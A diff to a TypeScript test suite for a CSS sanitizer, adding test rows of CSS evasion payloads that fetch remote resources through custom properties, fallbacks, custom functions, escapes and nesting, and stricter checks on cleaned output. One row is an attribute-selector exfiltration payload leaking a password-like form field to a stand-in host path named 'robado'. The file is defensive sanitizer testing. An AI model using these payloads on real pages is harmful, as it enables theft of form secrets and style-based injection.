@@ -13,11 +13,11 @@ const L = {
   expr: "usa expression(), behavior o binding",
   etiq: "intenta cerrar o abrir etiquetas <style>/<script>",
   esc: "usa escapes \\XX que pueden camuflar código",
+  data: "usa un data: que no es una imagen",
 };
-// What cleaning takes out; a data: address, an escape or @charset may stay (the checks go on reporting them).
-const LIMPIADAS: string[] = [L.importa, L.fuera, L.js, L.expr, L.etiq];
 
-const CUERPO = "<b>b</b><i>i</i><p>p</p><div class=x>x</div>";
+// The form field is the one an attribute selector reads, letter by letter.
+const CUERPO = '<b>b</b><i>i</i><p>p</p><div class=x>x</div><ul><li>l</li></ul><input name=clave value="a1">';
 
 let nav: Browser;
 beforeAll(async () => {
@@ -89,6 +89,90 @@ const TABLAS: Record<string, Fila[]> = {
     ["remote font", `@font-face{font-family:f;src:url(${F}/15.woff)} b{font-family:f}`, [L.fuera], true],
     ["protocol-relative address", "b{background:url(//fuera.prueba/16.png)}", [L.fuera], true],
     ["an address behind many blanks", `b{background:url(${" ".repeat(300)}${F}/17.png)}`, [L.fuera], true],
+    [
+      "another scheme",
+      "b{background:url(ftp://fuera.prueba/18.png)} i{background:url(mailto:x@fuera.prueba)}",
+      [L.fuera],
+      false,
+    ],
+  ],
+  // A string only becomes an address where the browser puts it: every place it may be put from counts.
+  substitution: [
+    [
+      "a custom property used in an image set",
+      `b{--u:"${F}/20.png";background-image:image-set(var(--u) 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    ["a var() fallback", `b{background-image:image-set(var(--nada,"${F}/21.png") 1x)}`, [L.fuera], true],
+    ["an env() fallback", `b{background-image:image-set(env(nada,"${F}/22.png") 1x)}`, [L.fuera], true],
+    [
+      "an if() branch",
+      `b{--a:1;background-image:image-set(if(style(--a:1):"${F}/23.png";else:"a.png") 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "a custom function's result",
+      `@function --f(){result:"${F}/24.png"} b{background-image:image-set(--f() 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "a custom function's argument and default",
+      `@function --g(--a:"${F}/25.png"){result:var(--a)} b{background-image:image-set(--g() 1x)} i{background-image:image-set(--g("${F}/26.png") 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "a registered property's initial value",
+      `@property --p{syntax:"*";inherits:true;initial-value:"${F}/27.png"} b{background-image:image-set(var(--p) 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    ["src() with a custom property", `b{--u:"${F}/28.png";background-image:src(var(--u))}`, [L.fuera], false],
+    [
+      "other properties that take a picture",
+      `li{--u:"${F}/29.png";list-style-image:image-set(var(--u) 1x)} i{--u:"${F}/30.png";mask-image:image-set(var(--u) 1x);border:4px solid;border-image:image-set(var(--u) 1x) 4} p{--u:"${F}/31.png";content:image-set(var(--u) 1x)} div{--u:"${F}/32.png";shape-outside:image-set(var(--u) 1x);float:left;width:9px;height:9px} b{--u:"${F}/33.png";cursor:image-set(var(--u) 1x),auto}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "inside nesting, @supports, @media and @starting-style",
+      `@media all{@supports (color:red){b{& i{--u:"${F}/34.png";background-image:image-set(var(--u) 1x)}}}} @starting-style{p{--u:"${F}/35.png";background-image:image-set(var(--u) 1x)}}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "a form field's value read by a selector",
+      `input[name=clave][value^="a"]{background:url(//fuera.prueba/robado?a)} input[value^="a1"]{--u:"//fuera.prueba/robado?a1";background-image:image-set(var(--u) 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "two backslashes and a host",
+      String.raw`b{--u:"\\\\fuera.prueba/36.png";background-image:image-set(var(--u) 1x)}`,
+      [L.fuera, L.esc],
+      true,
+    ],
+    [
+      "escaped slashes",
+      `b{--u:"\\2f\\2f fuera.prueba/37.png";background-image:image-set(var(--u) 1x)}`,
+      [L.fuera, L.esc],
+      true,
+    ],
+    [
+      "a scheme after blanks and a tab",
+      `b{--u:" \t${F}/38.png";background-image:image-set(var(--u) 1x)}`,
+      [L.fuera],
+      true,
+    ],
+    [
+      "a data: address that is not a picture",
+      `b{--u:"data:text/html,x";background-image:image-set(var(--u) 1x)}`,
+      [L.data],
+      false,
+    ],
   ],
   "breaking out of the style element": [
     ["closing tag and a script", "b{}</style><script>ejecutado=1</script><style>", [L.etiq], false],
@@ -103,7 +187,7 @@ describe("CSS evasions, read as the browser reads them", () => {
   it.each(filas)("%s: %s", (_clase, _caso, css, labels) => {
     expect(Seguridad.revisarCss(css)).toEqual(labels);
     const limpio = Seguridad.limpiarCss(css);
-    expect(Seguridad.revisarCss(limpio).filter((l) => LIMPIADAS.includes(l))).toEqual([]);
+    expect(Seguridad.revisarCss(limpio)).toEqual([]);
     expect(Seguridad.limpiarCss(limpio)).toBe(limpio);
   });
 
@@ -177,10 +261,7 @@ describe("CSS cleaning on random mutations of the rows", () => {
   it("what cleaning keeps passes the check again, and cleaning it again changes nothing", () => {
     for (const t of textos) {
       const limpio = Seguridad.limpiarCss(t);
-      expect(
-        Seguridad.revisarCss(limpio).filter((l) => LIMPIADAS.includes(l)),
-        JSON.stringify(t),
-      ).toEqual([]);
+      expect(Seguridad.revisarCss(limpio), JSON.stringify(t)).toEqual([]);
       expect(Seguridad.limpiarCss(limpio), JSON.stringify(t)).toBe(limpio);
     }
   });
